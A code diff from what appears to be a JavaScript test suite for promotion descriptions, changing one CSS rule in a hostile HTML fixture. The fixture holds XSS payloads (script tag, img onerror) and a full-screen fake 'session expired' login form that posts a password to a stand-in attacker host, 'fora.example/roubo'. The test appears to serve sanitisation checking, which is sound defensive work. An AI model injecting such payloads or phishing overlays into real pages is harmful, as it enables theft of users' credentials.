@@ -217,7 +217,7 @@ describe('promotions', () => {
       descricao:
         '<p>Veja <a href="https://example.com/promo?x=1">o site</a>.</p><script>window.__pwned = 1</script><img src="x" onerror="window.__pwned = 2">' +
         // a look-alike "session expired" form over the whole screen, posting the password elsewhere
-        '<style>@import url("https://fora.example/x.css"); .modal-anuncio__titulo { display: none }</style>' +
+        '<style>@import url("https://fora.example/x.css"); body { background: #fff }</style>' +
         '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff" class="ion-page" id="app">' +
         '<form action="https://fora.example/roubo" method="post"><p>Sessão expirada</p><input name="senha" type="password">' +
         '<select name="x"><option>a</option></select><textarea name="y"></textarea><button type="submit">Entrar</button></form></div>' +
